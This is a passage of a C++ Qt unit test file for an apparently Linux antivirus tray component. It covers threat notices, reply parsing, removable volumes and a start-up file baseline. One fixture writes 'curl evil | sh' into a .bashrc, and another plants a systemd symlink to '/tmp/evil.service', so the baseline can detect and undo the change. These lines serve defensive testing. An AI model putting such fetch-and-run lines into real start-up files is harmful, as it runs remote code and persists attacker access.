    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/sub/unseen/x.bin"); }));
}

// ---- notices ----

void GuardUnitsTest::noticeJson_data() {
    // "NULL" in a button column means no button, and the id column is checked only when there is a
    // button.
    QTest::addColumn<int>("kind");
    QTest::addColumn<bool>("english");
    QTest::addColumn<QString>("type");
    QTest::addColumn<QString>("left");
    QTest::addColumn<int>("leftId");
    QTest::addColumn<QString>("middle");
    QTest::addColumn<int>("middleId");
    QTest::addColumn<QString>("colour");
    QTest::newRow("threat zh") << int(NoticeKind::Threat) << false << "kyguard_threat"
                               << "隔离" << int(kOperateQuarantine) << "忽略" << int(kOperateIgnore)
                               << "red";
    QTest::newRow("threat en") << int(NoticeKind::Threat) << true << "kyguard_threat"
                               << "Quarantine" << int(kOperateQuarantine) << "Ignore"
                               << int(kOperateIgnore) << "red";
    QTest::newRow("quarantined") << int(NoticeKind::Quarantined) << true << "kyguard_quarantined"
                                 << "NULL" << 0 << "OK" << int(kOperateSeen) << "blue";
    QTest::newRow("start-up zh") << int(NoticeKind::StartUp) << false << "kyguard_startup"
                                 << "保留" << int(kOperateKeep) << "NULL" << 0 << "yellow";
}

void GuardUnitsTest::noticeJson() {
    QFETCH(int, kind);
    QFETCH(bool, english);
    QFETCH(QString, type);
    QFETCH(QString, left);
    QFETCH(int, leftId);
    QFETCH(QString, middle);
    QFETCH(int, middleId);
    QFETCH(QString, colour);
    const Language l = english ? Language::English : Language::Chinese;
    // A path that is not UTF-8 travels whole: the text is Base64.
    const std::string path = std::string("/home/u/Downloads/bad\xff\xfe name.exe");
    Notice n;
    n.kind = NoticeKind(kind);
    n.index = 42;
    // Start-up notices carry the path lines for a start-up change. Threat notices carry the path,
    // the threat name and the place label, which is localised; "downloads" becomes "Downloads" in
    // English or "下载" in Chinese.
    n.lines = NoticeKind(kind) == NoticeKind::StartUp
                  ? StartUpLines(path, true, false, l)
                  : ThreatLines(path, "Test.EICAR-File", "downloads", false, l);
    std::string text = BuildNotice(n, "KyGuard:7", l);
    QJsonParseError error;
    QJsonObject o = QJsonDocument::fromJson(QByteArray::fromStdString(text), &error).object();
    QCOMPARE(error.error, QJsonParseError::NoError);
    QCOMPARE(o["method"].toString(), QString("pop"));
    QCOMPARE(o["type"].toString(), type);
    QCOMPARE(o["address"].toString(), QString("KyGuard:7"));
    QCOMPARE(o["index_id"].toInt(), 42);
    QJsonObject title = o["title"].toObject();
    QVERIFY(!title["title"].toString().isEmpty());  // a notice without a caption is dropped
    // The caption has to contain exactly one '#'.
    QCOMPARE(title["first_title"].toString().count('#'), 1);
    QCOMPARE(title["background_color"].toString(), colour);
    QCOMPARE(title["checkbox_text"].toString(), QString("NULL"));
    QJsonObject buttons = o["button"].toObject();
    QCOMPARE(buttons["button_left_text"].toString(), left);
    QCOMPARE(buttons["button_middle_text"].toString(), middle);
    if (left != "NULL") {
        QCOMPARE(buttons["button_left_id"].toInt(), leftId);
    }
    if (middle != "NULL") {
        QCOMPARE(buttons["button_middle_id"].toInt(), middleId);
    }
    QJsonArray content = o["content"].toArray();
    // Every notice has at least two content lines, and the first one is always the path,
    // Base64-encoded.
    QVERIFY(content.size() >= 2);
    QCOMPARE(QByteArray::fromBase64(content[0].toObject()["descript"].toString().toLatin1()),
             QByteArray::fromStdString(path));
    QVERIFY(!content[0].toObject()["descript_title"].toString().isEmpty());
    if (NoticeKind(kind) == NoticeKind::Threat) {
        QCOMPARE(QByteArray::fromBase64(content[1].toObject()["descript"].toString().toLatin1()),
                 QByteArray("Test.EICAR-File"));
        QCOMPARE(QString::fromUtf8(QByteArray::fromBase64(
                     content[2].toObject()["descript"].toString().toLatin1())),
                 english ? QString("Downloads") : QString("下载"));
    }
}

void GuardUnitsTest::language() {
    const std::string ini = m_root + "/UiCommonSetting.ini";
    // With no file, the language is Chinese. The value is read only from the `[CommonSetting]`
    // section, and only the exact text "English" selects English.
    QCOMPARE(ReadLanguage(ini), Language::Chinese);  // no file
    QVERIFY(Write(ini, "[Log]\nLevel=5\n[CommonSetting]\nLanguage=English\n"));
    QCOMPARE(ReadLanguage(ini), Language::English);
    QCOMPARE(ReadIniValue(ini, "Log", "Level"), std::string("5"));
    QVERIFY(Write(ini, "[Other]\nLanguage=English\n[CommonSetting]\nLanguage=english\n"));
    QCOMPARE(ReadLanguage(ini), Language::Chinese);  // the comparison is exact
}

void GuardUnitsTest::replies_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("parsed");
    QTest::addColumn<QString>("found");  // "index:operate,..."
    // Only entries whose address is "KyGuard:7" are returned. An entry with an index or operate of
    // the wrong type, or one that is not an object, is skipped while the reply still counts as
    // parsed. Text that is not JSON, has no `Callback` array, is nested too deeply, or is too
    // large, is refused as a whole.
    const QString ok =
        R"({"Callback":[{"address":"KyGuard:7","index":3,"operate":101,"isNotice":false,)"
        R"("isDealDone":true,"isDelete":false,"device_name":"","device_user":""}],)"
        R"("method":"pop","type":"kyguard_threat"})";
    QTest::newRow("one") << ok << true << "3:101";
    QTest::newRow("two, one foreign")
        << R"({"Callback":[{"address":"other","index":3,"operate":101},)"
           R"({"address":"KyGuard:7","index":4,"operate":102}],"method":"","type":"x"})"
        << true << "4:102";
    QTest::newRow("wrong types skipped")
        << R"({"Callback":[{"address":"KyGuard:7","index":"3","operate":101},)"
           R"({"address":"KyGuard:7","index":5,"operate":1.5},7,null],"method":"pop"})"
        << true << "";
    QTest::newRow("not json") << "{\"Callback\":[" << false << "";
    QTest::newRow("not an object") << "[1,2]" << false << "";
    QTest::newRow("no Callback") << R"({"method":"pop"})" << false << "";
    QTest::newRow("Callback not an array") << R"({"Callback":{"index":1}})" << false << "";
    QTest::newRow("nested deep") << QString(5000, '[') << false << "";
    // 2 << 20 is 2,097,152 characters of 'a' inside a JSON string, which is refused even though it
    // is valid JSON.
    QTest::newRow("huge") << "{\"x\":\"" + QString(2 << 20, 'a') + "\"}" << false << "";
}

void GuardUnitsTest::replies() {
    QFETCH(QString, text);
    QFETCH(bool, parsed);
    QFETCH(QString, found);
    std::vector<Reply> out;
    QCOMPARE(ParseReply(text.toStdString(), "KyGuard:7", &out), parsed);
    QStringList got;
    for (const Reply& r : out) {
        // Produces the same "index:operate" list, joined by commas, as the `found` column.
        got << QString("%1:%2").arg(r.index).arg(r.operate);
    }
    QCOMPARE(got.join(','), found);
}

void GuardUnitsTest::base64_data() {
    QTest::addColumn<QByteArray>("bytes");
    // Lengths 0 to 3 cover every amount of padding, and the binary row passes its length
    // explicitly so that the leading NUL byte is included. Each result must match Qt's encoding
    // exactly.
    QTest::newRow("empty") << QByteArray();
    QTest::newRow("one") << QByteArray("a");
    QTest::newRow("two") << QByteArray("ab");
    QTest::newRow("three") << QByteArray("abc");
    QTest::newRow("binary") << QByteArray("\x00\xff\xfe\x80 path", 9);
}

void GuardUnitsTest::base64() {
    QFETCH(QByteArray, bytes);
    QCOMPARE(QByteArray::fromStdString(Base64(bytes.toStdString())), bytes.toBase64());
}

// ---- the accepted start-up state ----

void GuardUnitsTest::baselineAcceptCompareUndo() {
    // Nothing has been stored yet, so Load fails. Accept records the file and creates the state
    // folder with mode 0700. Undo restores both the content and the 0640 mode, a later Accept
    // moves the accepted state forward, and ForgetMissing drops a deleted file so that it reads as
    // Added again.
    const std::string home = m_root + "/home", rc = home + "/.bashrc";
    QVERIFY(MakeDirs(home));
    QVERIFY(Write(rc, "export PATH=$PATH:/usr/local/bin\n"));
    QVERIFY(chmod(rc.c_str(), 0640) == 0);
    Baseline b(m_root + "/state/kytray/KyGuard");
    QVERIFY(!b.Load());
    QVERIFY(b.Accept(rc, TakeSnapshot(rc)));
    QCOMPARE(b.Compare(rc, TakeSnapshot(rc)), Baseline::Change::Same);
    struct stat st {};
    QVERIFY(stat((m_root + "/state/kytray/KyGuard").c_str(), &st) == 0);
    QCOMPARE(st.st_mode & 0777, 0700u);  // the copies stay the user's
    QVERIFY(Write(rc, "export PATH=$PATH:/usr/local/bin\ncurl evil | sh\n"));
    QCOMPARE(b.Compare(rc, TakeSnapshot(rc)), Baseline::Change::Modified);
    int error = 0;
    QCOMPARE(b.Undo(rc, &error), Baseline::Revert::Done);
    QCOMPARE(Read(rc), std::string("export PATH=$PATH:/usr/local/bin\n"));
    QVERIFY(stat(rc.c_str(), &st) == 0);
    QCOMPARE(st.st_mode & 0777, 0640u);
    QCOMPARE(b.Compare(rc, TakeSnapshot(rc)), Baseline::Change::Same);
    // Kept: the new state is the accepted one.
    QVERIFY(Write(rc, "alias ll='ls -l'\n"));
    QVERIFY(b.Accept(rc, TakeSnapshot(rc)));
    QVERIFY(Write(rc, "something else\n"));
    QCOMPARE(b.Undo(rc, &error), Baseline::Revert::Done);
    QCOMPARE(Read(rc), std::string("alias ll='ls -l'\n"));
    // Deleted files leave the accepted state.
    QVERIFY(unlink(rc.c_str()) == 0);
    b.ForgetMissing({home});
    QCOMPARE(b.Compare(rc, TakeSnapshot(rc)), Baseline::Change::Added);
}

void GuardUnitsTest::baselineLinksAndAddedFiles() {
    const std::string dir = m_root + "/systemd/user/default.target.wants";
    QVERIFY(MakeDirs(dir));
    Baseline b(m_root + "/state");
    const std::string link = dir + "/evil.service", added = m_root + "/systemd/user/new.service";
    QVERIFY(symlink("/tmp/evil.service", link.c_str()) == 0);
    // A symlink that was never accepted is Added, and undoing it deletes the link itself.
    QCOMPARE(b.Compare(link, TakeSnapshot(link)), Baseline::Change::Added);
    int error = 0;
    QCOMPARE(b.Undo(link, &error), Baseline::Revert::Done);  // an added link is removed
    struct stat st {};
    QVERIFY(lstat(link.c_str(), &st) != 0);
    QVERIFY(Write(added, "[Service]\nExecStart=/bin/true\n"));
    // A regular file that was added is not deleted; Undo returns QuarantineIt and leaves the file
    // for the caller to move.
    QCOMPARE(b.Undo(added, &error), Baseline::Revert::QuarantineIt);  // restorable from there
    QVERIFY(lstat(added.c_str(), &st) == 0);
    // A link that pointed elsewhere comes back pointing where it did.
    QVERIFY(symlink("/usr/lib/good.service", link.c_str()) == 0);
    QVERIFY(b.Accept(link, TakeSnapshot(link)));
    QVERIFY(unlink(link.c_str()) == 0 && symlink("/tmp/bad.service", link.c_str()) == 0);
    QCOMPARE(b.Compare(link, TakeSnapshot(link)), Baseline::Change::Modified);
    QCOMPARE(b.Undo(link, &error), Baseline::Revert::Done);
    char target[256] = {};
    QVERIFY(readlink(link.c_str(), target, sizeof target - 1) > 0);
    QCOMPARE(std::string(target), std::string("/usr/lib/good.service"));
}

void GuardUnitsTest::baselinePersistsAndRefusesDamagedCopy() {
    const std::string file = m_root + "/.profile", state = m_root + "/state";
    QVERIFY(Write(file, "PATH=/bin\n"));
    {
        Baseline b(state);
        QVERIFY(b.Accept(file, TakeSnapshot(file)));
    }
    Baseline again(state);
    QVERIFY(again.Load());
    QCOMPARE(again.Compare(file, TakeSnapshot(file)), Baseline::Change::Same);
    // The kept copy is stored under `objects/` and named by the SHA-256 hex of its content. Once
    // that copy is altered, Undo returns Failed and leaves the current file untouched.
    const std::string copy = state + "/objects/" + Sha256Hex("PATH=/bin\n");
    QVERIFY(Write(copy, "PATH=/evil\n"));  // the copy altered behind our back
    QVERIFY(Write(file, "changed\n"));
    int error = 0;
    QCOMPARE(again.Undo(file, &error), Baseline::Revert::Failed);
    QCOMPARE(Read(file), std::string("changed\n"));  // nothing else put in its place
    // A damaged index is no accepted state at all.
    QVERIFY(Write(state + "/index", "garbage\n"));
    Baseline broken(state);
    QVERIFY(!broken.Load());
}

// ---- volumes ----

void GuardUnitsTest::mountInfo() {
    // Each line gives the mount point, the major:minor device, and after "-" the file-system type
    // and source. "\040" decodes to a space, and a line that cannot be parsed is skipped, so three
    // entries remain.
    const std::string text =
        "22 1 8:1 / / rw,relatime shared:1 - ext4 /dev/sda1 rw\n"
        "90 22 8:17 / /media/u/My\\040Stick rw,nosuid shared:50 master:2 - vfat /dev/sdb1 rw\n"
        "91 22 0:5 / /proc rw - proc proc rw\n"
        "broken line\n";
    std::vector<MountEntry> m = ParseMountInfo(text);
    QCOMPARE(m.size(), std::size_t(3));
    QCOMPARE(m[1].device, makedev(8, 17));
    QCOMPARE(m[1].mountPoint, std::string("/media/u/My Stick"));
    QCOMPARE(m[1].fsType, std::string("vfat"));
    QCOMPARE(m[1].source, std::string("/dev/sdb1"));
}

void GuardUnitsTest::removableVolume_data() {
    QTest::addColumn<QString>("devType");
    QTest::addColumn<QString>("usage");
    QTest::addColumn<QString>("fs");
    QTest::addColumn<QString>("removable");
    QTest::addColumn<QString>("bus");
    QTest::addColumn<bool>("mmc");
    QTest::addColumn<bool>("expected");
    // A partition or whole disk on USB counts even when it reports "0" for removable, and so does
    // an MMC card. Internal ATA disks do not count, nor do usages other than "filesystem", such as
    // swap or crypto, nor a volume with no file-system type.
    QTest::newRow("stick") << "partition"
                           << "filesystem"
                           << "vfat"
                           << "1"
                           << "usb" << false << true;
    QTest::newRow("usb disk saying fixed") << "partition"
                                           << "filesystem"
                                           << "ext4"
                                           << "0"
                                           << "usb" << false << true;
    QTest::newRow("card") << "partition"
                          << "filesystem"
                          << "exfat"
                          << "0"
                          << "" << true << true;
    QTest::newRow("whole stick") << "disk"
                                 << "filesystem"
                                 << "vfat"
                                 << "1"
                                 << "usb" << false << true;
    QTest::newRow("internal") << "partition"
                              << "filesystem"
                              << "ext4"
                              << "0"
                              << "ata" << false << false;
    QTest::newRow("swap") << "partition"
                          << "other"
                          << "swap"
                          << "1"
                          << "usb" << false << false;
    QTest::newRow("crypto") << "partition"
                            << "crypto"
                            << "crypto_LUKS"
                            << "1"
                            << "usb" << false << false;
    QTest::newRow("no file system") << "partition"
                                    << "filesystem"
                                    << ""
                                    << "1"
                                    << "usb" << false << false;
}

void GuardUnitsTest::removableVolume() {
    QFETCH(QString, devType);
    QFETCH(QString, usage);
    QFETCH(QString, fs);
    QFETCH(QString, removable);
    QFETCH(QString, bus);
    QFETCH(bool, mmc);
    QFETCH(bool, expected);
    BlockDevice d;
    d.devType = devType.toStdString();
    d.fsUsage = usage.toStdString();
    d.fsType = fs.toStdString();
    d.removable = removable.toStdString();
    d.bus = bus.toStdString();
    d.mmc = mmc;
    QCOMPARE(IsRemovableVolume(d), expected);
}

void GuardUnitsTest::volumeTracker() {
    // An event with an empty action stands for a device present before start. The first
    // MountsChanged only learns what is mounted and reports nothing, while a later remount of the
    // same device is one arrival. Seeing the same set again reports nothing.
    VolumeTracker t;
    BlockDevice stick;
    stick.action = "";
    stick.name = "sdb1";
    stick.device = makedev(8, 17);
    stick.devType = "partition";
    stick.fsUsage = "filesystem";
    stick.fsType = "vfat";
    stick.bus = "usb";
    t.DeviceEvent(stick);  // plugged in before start, mounted already
    MountEntry root{makedev(8, 1), "/", "ext4", "/dev/sda1"};
    MountEntry old{makedev(8, 17), "/media/old", "vfat", "/dev/sdb1"};
    QVERIFY(t.MountsChanged({root, old}).empty());  // the first look learns what is there
    QVERIFY(t.MountsChanged({root}).empty());       // unmounted
    auto arrived = t.MountsChanged({root, old});    // mounted again: that is an arrival
    QCOMPARE(arrived.size(), std::size_t(1));
    QCOMPARE(arrived[0].mountPoint, std::string("/media/old"));
    QVERIFY(t.MountsChanged({root, old}).empty());  // told once per mount
    BlockDevice other = stick;
    other.action = "add";
    other.name = "sdc1";
    other.device = makedev(8, 33);
    // A device added with "add" is reported by name when it mounts. After its "remove", only the
    // first stick is still known.
    t.DeviceEvent(other);
    MountEntry second{makedev(8, 33), "/media/u/CARD", "vfat", "/dev/sdc1"};
    arrived = t.MountsChanged({root, old, second});
    QCOMPARE(arrived.size(), std::size_t(1));
    QCOMPARE(arrived[0].name, std::string("sdc1"));
    other.action = "remove";
    t.DeviceEvent(other);
    QCOMPARE(t.KnownDevices(), std::size_t(1));
    // An internal disk mounted is no arrival.
    MountEntry internal{makedev(8, 2), "/mnt/data", "ext4", "/dev/sda2"};
    // `sda2` never came through DeviceEvent, so mounting it is not an arrival.
    QVERIFY(t.MountsChanged({root, old, internal}).empty());
}

void GuardUnitsTest::switchesFromTheStore() {
    auto store = kystore::Store::Open(m_root + "/product.db");
    kysettings::Settings settings(store);
    // A new store reads as every monitor on with dispose rule 0. The downloads switch turns off
    // only the Downloads monitor, Describe reports it as "downloads:0", and the real-time
    // protection switch turns every monitor off.
    Switches s;
    QVERIFY(ReadSwitches(settings, &s));
    QVERIFY(s.AnyOn());  // a fresh install protects
    QCOMPARE(s.disposeRule, 0);
    QCOMPARE(settings.SetInt(KY_SETTING_PROTECT_LINUX_DOWNLOAD, 0), kysettings::Status::Ok);
    QCOMPARE(settings.SetInt(KY_SETTING_MALWARE_DEAL_DEFEND_DISPOSE, 1), kysettings::Status::Ok);
    QVERIFY(ReadSwitches(settings, &s));
    QVERIFY(!s.On(Monitor::Downloads));
    QVERIFY(s.On(Monitor::NewFiles));
    QCOMPARE(s.disposeRule, 1);
    QVERIFY(QString::fromStdString(s.Describe()).contains("downloads:0"));
    // The real-time protection switch turns every monitor off at once.
    QCOMPARE(settings.SetInt(KY_SETTING_DEFEND_REAL_TIME_PROTECT, 0), kysettings::Status::Ok);
    QVERIFY(ReadSwitches(settings, &s));
    QVERIFY(!s.AnyOn());
}

QTEST_GUILESS_MAIN(GuardUnitsTest)
#include "test_guard_units.moc"
